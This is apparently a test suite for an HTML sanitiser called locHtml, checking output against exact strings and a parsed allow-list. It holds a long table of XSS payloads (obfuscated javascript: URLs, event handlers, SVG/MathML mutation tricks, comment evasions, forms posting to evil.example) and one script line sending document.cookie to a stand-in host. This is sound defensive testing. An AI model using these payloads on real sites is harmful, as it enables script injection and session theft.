/*
 * Checks locHtml in two ways: against exact output strings, and by parsing the output into a tree
 * and listing whatever falls outside an allow-list. Hostile fragments go through the tree check
 * both raw and cleaned, so the check has to prove it sees the problem before its silence counts. A
 * coarser check on the text alone serves the exact cases and the combinations of three pieces. The
 * allow-lists are written out here and not imported from locHtml, so widening what an article may
 * hold means changing both places.
 */
import { parseFragment } from 'parse5';
import { locHtml } from './locHtml';

// What a cleaned article may hold, judged on the output as a browser's HTML parser reads it (parse5
// follows the HTML standard's parsing rules, foreign content and entity decoding included).
const ARTICLE_TAGS = new Set(['p', 'br', 'hr', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'ul', 'ol', 'li', 'blockquote', 'figure', 'figcaption', 'div', 'span', 'pre', 'code', 'strong', 'b', 'em', 'i', 'u', 's', 'small', 'sub', 'sup', 'a', 'img', 'table', 'caption', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td']);
/**
 * A tag missing from this table may carry no attribute at all, since the lookup falls back to an
 * empty list.
 */
const ARTICLE_ATTRS: Record<string, string[]> = { a: ['href', 'title'], img: ['src', 'alt', 'title', 'width', 'height'], th: ['colspan', 'rowspan', 'scope'], td: ['colspan', 'rowspan'], ol: ['start'] };

/**
 * Works on a value whose entities the parser has already decoded. For "java\tscr\nipt:alert(1)"
 * the tab and line break go first, the scheme then reads "javascript", and the answer is false for
 * links and pictures alike.
 */
function urlAllowed(value: string, picture: boolean): boolean {
  // Blanks and controls go from the ends only. A space in the middle stays, so "java script:x" has
  // no scheme, just as a browser would treat it.
  const v = value.replace(/^[\u0000-\u0020]+|[\u0000-\u0020]+$/g, '').replace(/[\t\n\r]/g, '');
  // The colon must follow scheme characters directly: "/x" and "news/img/a-1.png" give undefined
  // and count as relative. Lower-casing is what catches "JaVaScRiPt:".
  const scheme = /^([a-zA-Z][a-zA-Z0-9+.-]*):/.exec(v)?.[1].toLowerCase();
  if (scheme === undefined || scheme === 'http' || scheme === 'https') return true;
  // The subtype must end at ";" or ",", so a longer name that merely starts with "png" fails. SVG
  // is not listed, which keeps "data:image/svg+xml" out even for pictures.
  return picture && /^data:image\/(png|gif|jpeg|webp|avif)[;,]/i.test(v);
}

/**
 * The few fields of parse5's nodes that the walk reads. They are optional because text, comments
 * and the fragment root have no tag name or attributes, and only a template has `content`.
 */
type DomNode = { nodeName: string; tagName?: string; namespaceURI?: string; attrs?: { name: string; value: string }[]; childNodes?: DomNode[]; content?: DomNode };

/** What in a fragment an article may not hold: an empty list for a safe one. */
function unsafeParts(html: string): string[] {
  const bad: string[] = [];
  const walk = (n: DomNode) => {
    if (n.nodeName === '#comment') bad.push('comment');
    if (n.tagName !== undefined) {
      // The namespace matters as much as the name: the `a` in "<svg><a href=...>" has a permitted
      // name but is an SVG element, so it is reported.
      if (n.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !ARTICLE_TAGS.has(n.tagName)) bad.push(`element ${n.tagName}`);
      // The parser keeps the first of two attributes with the same name, as a browser does, so a
      // second href is not seen here. locHtml's writer likewise keeps the first.
      for (const a of n.attrs ?? []) {
        // An attribute off the list is reported by name whatever its value, so `srcset` or `style`
        // fails even when empty. URLs are judged only for the listed href and src.
        if (!(ARTICLE_ATTRS[n.tagName] ?? []).includes(a.name)) bad.push(`${n.tagName} ${a.name}`);
        else if ((a.name === 'href' || a.name === 'src') && !urlAllowed(a.value, n.tagName === 'img')) bad.push(`${n.tagName} ${a.name}=${a.value}`);
      }
    }
    for (const c of n.childNodes ?? []) walk(c);
    // A template's children hang under `content` and not under childNodes; without this step a
    // link inside one would be missed.
    if (n.content) walk(n.content);
  };
  // With no context element given, parse5 parses as if inside a template, so table rows or cells
  // without their table stay in the tree and get judged.
  walk(parseFragment(html) as unknown as DomNode);
  return bad;
}

// Fragments an article could carry to run code, restyle the page so that links work again, or
// navigate: schemes in every attribute that takes a URL, written with entities, blanks and mixed
// case, inside SVG and MathML, behind comments, and nested so that a parser reads them differently.
const HOSTILE: [string, string][] = [
  ['javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['mixed case', '<a HREF="JaVaScRiPt:alert(1)">x</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['leading blanks and a tab entity', '<a href=" &#x09; javascript:alert(1)">x</a>'],
  ['a raw tab and line break inside', '<a href="java\tscr\nipt:alert(1)">x</a>'],
  ['a leading control character', '<a href="\u0001javascript:alert(1)">x</a>'],
  ['hex entity', '<a href="jav&#x61;script:alert(1)">x</a>'],
  ['decimal entities without semicolons', '<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58alert(1)">x</a>'],
  ['leading zeros', '<a href="&#0000106avascript:alert(1)">x</a>'],
  ['named colon entity', '<a href="javascript&colon;alert(1)">x</a>'],
  ['named tab and newline entities', '<a href="java&Tab;script&NewLine;:alert(1)">x</a>'],
  ['unquoted', '<a href=javascript:alert(1)>x</a>'],
  ['a second href after a harmless one', '<a href="https://a.example/" href="javascript:alert(1)" title=t>x</a><a href="javascript:alert(1)" href="https://a.example/">y</a>'],
  ['data: HTML link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: link in upper case', '<a href="DATA:text/html,<script>alert(1)</script>">x</a>'],
  ['picture with a script URL', '<img src="javascript:alert(1)">'],
  ['picture with data: HTML', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['picture srcset', '<img src="/a.png" srcset="javascript:alert(1) 1x">'],
  ['event handlers', '<img src="/a.png" onerror="alert(1)" ONLOAD=x() onmouseover=y>'],
  ['a handler after a slash', '<img/src="/a.png"/onerror="alert(1)">'],
  ['form action', '<form action="javascript:alert(1)"><button>go</button></form>'],
  ['form to another site', '<form method="post" action="https://evil.example/"><input name="pin"><input type="submit" value="OK"></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">go</button>'],
  ['input formaction', '<input type="image" src="/a.png" formaction="https://evil.example/">'],
  ['SVG xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="15">x</text></a></svg>'],
  ['SVG href', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['SVG animate values', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
  ['SVG set to', '<svg><a><set attributeName="href" to="&#106;avascript:alert(1)"/><text>x</text></a></svg>'],
  ['SVG use of a data document', '<svg><use href="data:image/svg+xml,<svg id=x><a href=javascript:alert(1)><text>x</text></a></svg>#x"/></svg>'],
  ['a self-closed SVG before a link', '<svg/><a href="javascript:alert(1)">x</a>'],
  ['MathML href', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['MathML text with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['MathML table and style', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">'],
  ['SVG and a closing p around style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['portal', '<portal src="https://evil.example/"></portal>'],
  ['style element', '<style>a{pointer-events:auto!important}</style><a href="https://evil.example/">x</a>'],
  ['style attribute', '<a href="https://evil.example/" style="pointer-events:auto;position:fixed;inset:0">x</a>'],
  ['style attribute in upper case', '<p STYLE="background:url(javascript:alert(1))">x</p>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/a.css">'],
  ['base', '<base href="https://evil.example/"><a href="/x">x</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['script', '<p>a</p><script>alert(1)</script>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['a new window', '<a href="https://korvu.bi/" target="_blank" rel="opener">x</a>'],
  ['image map', '<img src="/a.png" usemap="#m"><map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>'],
  ['comment hiding a link', '<!--><a href="javascript:alert(1)">x</a>-->'],
  ['comment closed by --!>', '<!-- x --!><a href="javascript:alert(1)">x</a> -->'],
  ['conditional comment', '<!--[if IE]><a href="javascript:alert(1)">x</a><![endif]-->'],
  ['CDATA', '<![CDATA[<a href="javascript:alert(1)">x</a>]]>'],
  ['noscript with markup in an attribute', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['textarea closing early', '<textarea><a title="</textarea><img src=x onerror=alert(1)>">'],
  ['title closing early', '<title><a title="</title><img src=x onerror=alert(1)>"></title>'],
  ['nested tag names', '<scr<script>ipt>alert(1)</script><a href="java<a>script:alert(1)">x</a>'],
  ['a tag inside a URL', '<a href="https://a.example/"><a href="javascript:alert(1)">x</a></a>'],
  ['deep nesting', `${'<div>'.repeat(300)}<a href="javascript:alert(1)">x</a>${'</div>'.repeat(300)}`],
  ['template', '<template><a href="javascript:alert(1)">x</a></template>'],
  ['unknown element with a URL', '<x-link href="javascript:alert(1)">x</x-link><video src="https://evil.example/v.mp4" poster="javascript:alert(1)"></video>'],
];

// What no cleaned fragment may contain, whatever it started as.
function conNguyHiem(html: string): string[] {
  const lo: string[] = [];
  // Needs a raw "<", so escaped text such as "&lt;script" passes. Blanks after the "<" are
  // tolerated, which is stricter than a browser, where "< script" is only text.
  if (/<\s*(script|iframe|object|embed|frame|frameset|base|meta|link|applet)\b/i.test(html)) lo.push('element');
  // an attribute of a tag whose name begins with "on"
  for (const tag of html.match(/<[a-z][^>]*>/gi) ?? []) if (/[\s/"']on[a-z]*\s*=?/i.test(tag.replace(/"[^"]*"|'[^']*'/g, '""'))) lo.push(`handler in ${tag}`);
  // Quoted values were emptied before the handler test, so a title that merely mentions "onclick="
  // is not reported. Matching a tag up to its first ">" suits locHtml's output, where a ">" inside
  // a value is written as "&gt;".
  return lo;
}

describe('locHtml', () => {
  // [case, fragment, exact output]
  const cases: [string, string, string][] = [
    ['plain markup stays', '<h2>Titre</h2><p>Un <strong>mot</strong> et <a href="/x">un lien</a>.</p>', '<h2>Titre</h2><p>Un <strong>mot</strong> et <a href="/x">un lien</a>.</p>'],
    ['pictures keep their relative paths', '<p><img src="/news/img/a.png" alt="A"></p>', '<p><img src="/news/img/a.png" alt="A"></p>'],
    ['tables stay', '<table><tr><td>1</td><td>X</td></tr></table>', '<table><tr><td>1</td><td>X</td></tr></table>'],
    ['a script goes with its content', '<p>a</p><script>fetch("https://t.example/?c="+document.cookie)</script><p>b</p>', '<p>a</p><p>b</p>'],
    ['upper case and attributes on the script', '<SCRIPT type="text/javascript" src="https://t.example/x.js"></SCRIPT>ok', 'ok'],
    ['a script whose text holds a closing tag of another element', '<script>var s="</p><b>";</script>after', 'after'],
    ['an unclosed script takes the rest', '<p>a</p><script>alert(1)', '<p>a</p>'],
    ['a stray closing script tag', 'x</script>y', 'xy'],
    ['an iframe and its fallback', '<iframe src="https://other.example/embed"><p>fallback</p></iframe><p>b</p>', '<p>b</p>'],
    ['a self-closed iframe', '<iframe src="https://other.example"/>text', ''],
    ['nested objects go whole', '<object data="x.swf"><object data="y"><p>in</p></object><param name="a" value="b"></object><p>out</p>', '<p>out</p>'],
    ['embed is a void element', '<embed src="https://other.example/x.swf"><p>b</p>', '<p>b</p>'],
    ['event handlers, any case and quoting', '<img src="/a.png" onerror="alert(1)" ONLOAD=\'x()\' onMouseOver=y alt="a">', '<img src="/a.png" alt="a">'],
    ['a handler after a slash', '<img/src="/a.png"/onerror="alert(1)">', '<img src="/a.png">'],
    ['a handler with no value', '<p onclick>t</p>', '<p>t</p>'],
    ['a base or meta tag cannot move the page', '<base href="https://other.example/"><meta http-equiv="refresh" content="0;url=https://other.example">t', 't'],
    ['comments go', '<!-- <script>alert(1)</script> -->t<!--x', 't'],
    ['declarations and CDATA go', '<!DOCTYPE html><![CDATA[<img src=x onerror=a>]]>t', ']]&gt;t'],
    ['a "<" that opens no tag is text', 'a < b <<script>alert(1)</script> 3<4', 'a &lt; b &lt; 3&lt;4'],
    ['a split script name is not a tag', '<scr<script>ipt>alert(1)</script>', '&lt;scr'],
    ['style text cannot hide markup', '<svg><style><img src=x onerror=alert(1)></style></svg>ok', 'ok'],
    ['quotes in values are re-escaped', '<a title=\'say "hi"\' href=/x>t</a>', '<a title="say &quot;hi&quot;" href="/x">t</a>'],
    ['a tag never closed is text', '<img src="/a.png" onerror="x"', '&lt;img src="/a.png" onerror="x"'],
  ];

  // The odd-looking expectations follow from the reading order. In the CDATA row the declaration
  // ends at the first ">", which belongs to the img, so "]]>t" is left and becomes "]]&gt;t". The
  // self-closed iframe yields an empty text because a browser ignores that slash and reads on for
  // a closing tag, which never comes.
  it.each(cases)('%s', (_name, fragment, want) => {
    const out = locHtml(fragment);
    expect(out).toBe(want);
    // By now `out` equals the expected text, so this judges the table itself: a row that expects a
    // forbidden element or handler fails here.
    expect(conNguyHiem(out)).toEqual([]);
  });

  // Cleaning need not empty a fragment: "<svg/>" followed by a javascript: link comes out as
  // "<a>x</a>", the link's text kept and its href dropped.
  it.each(HOSTILE)('leaves nothing hostile: %s', (_name, fragment) => {
    // A new row must hold something the tree check reports; otherwise the assertion on the cleaned
    // output would pass without proving anything.
    expect(unsafeParts(fragment)).not.toEqual([]);
    const out = locHtml(fragment);
    // The output stands on both sides so that a failure prints it beside the list of parts found;
    // only the list decides the result.
    expect([out, unsafeParts(out)]).toEqual([out, []]);
  });

  // These fragments must already be in the form locHtml writes: lower-case names, double quotes,
  // no spare blanks in tags. A single-quoted title would come back double-quoted and fail,
  // although nothing was lost.
  it.each([
    ['paragraphs, headings and emphasis', '<h2>Titre</h2><h3>Sous-titre</h3><p>Un <strong>mot</strong>, un <em>autre</em> et <b>gras</b>.</p>'],
    ['lists', '<ul><li>un</li><li>deux</li></ul><ol start="3"><li>trois</li></ol>'],
    ['links over http(s) and relative ones', '<p><a href="https://korvu.bi/sports">Sports</a> <a href="http://korvu.bi/">site</a> <a href="/news/x">x</a></p>'],
    ['pictures over http(s), relative and as data: images', '<img src="https://korvu.bi/a.png" alt="A"><img src="news/img/a-1.png" alt="B"><img src="data:image/png;base64,iVBORw0KGgo=" alt="C">'],
    ['tables', '<table><tr><th colspan="2">1</th><th>2</th></tr><tr><td>2.35</td><td>3.10</td><td>2.90</td></tr></table>'],
  ])('keeps what an article needs: %s', (_name, fragment) => {
    expect(locHtml(fragment)).toBe(fragment);
  });

  it('decodes an attribute once: an escaped entity stays text, a link keeps its query', () => {
    // One decoding turns "&amp;colon;" into the plain text "&colon;". That holds no real colon, so
    // the value counts as relative and is kept, and its "&" is escaped again on the way out.
    expect(locHtml('<a href="javascript&amp;colon;alert(1)">x</a>')).toBe('<a href="javascript&amp;colon;alert(1)">x</a>');
    // A named reference is decoded only with its semicolon, so "&copy=3" remains a query
    // parameter.
    expect(locHtml('<a href="https://a.example/?x=1&amp;y=2&copy=3">x</a>')).toBe('<a href="https://a.example/?x=1&amp;y=2&amp;copy=3">x</a>');
    // Known names and numeric references become the character itself, while an unknown name stays
    // as text with its "&" escaped. "&lt;" is decoded and then escaped again, so it looks
    // untouched.
    expect(locHtml('<img src="/a.png" alt="&eacute;t&#233; &lt;3 &notaname;">')).toBe('<img src="/a.png" alt="\u00e9t\u00e9 &lt;3 &amp;notaname;">');
  });

  it('gives an empty text for anything that is not text', () => {
    // Numbers and objects are not turned into strings: 42 gives an empty text, not "42".
    for (const v of [undefined, null, 42, { html: '<p>' }]) expect(locHtml(v)).toBe('');
  });

  // A handful of assorted hostile pieces glued together in every order: the result is always clean.
  it('stays clean when hostile pieces are combined', () => {
    // The pieces are mostly unbalanced on purpose: openers without closers, lone quotes and
    // brackets. Sixteen of them in three places, repeats included, make 4096 fragments, so each
    // added piece lengthens the run noticeably.
    const pieces = ['<script>a()</script>', '<img src=x onerror=a()>', '<iframe src=//o>', '</iframe>', '<object>', '<p onclick="b">', '<!--', '-->', '<style>', '</style>', '<embed src=e>', 'text', '<', '>', '"', "'"];
    for (let i = 0; i < pieces.length; i++) {
      for (let j = 0; j < pieces.length; j++) {
        for (let k = 0; k < pieces.length; k++) {
          // For "<", the script piece and ">", the first bracket opens no tag and becomes "&lt;",
          // the script goes with its content, and the last becomes "&gt;", leaving "&lt;&gt;".
          const out = locHtml(pieces[i] + pieces[j] + pieces[k]);
          // The input is on both sides only to name the failing combination, which a bare
          // comparison of lists inside one test would not show.
          expect([pieces[i] + pieces[j] + pieces[k], conNguyHiem(out)]).toEqual([pieces[i] + pieces[j] + pieces[k], []]);
        }
      }
    }
  });
});
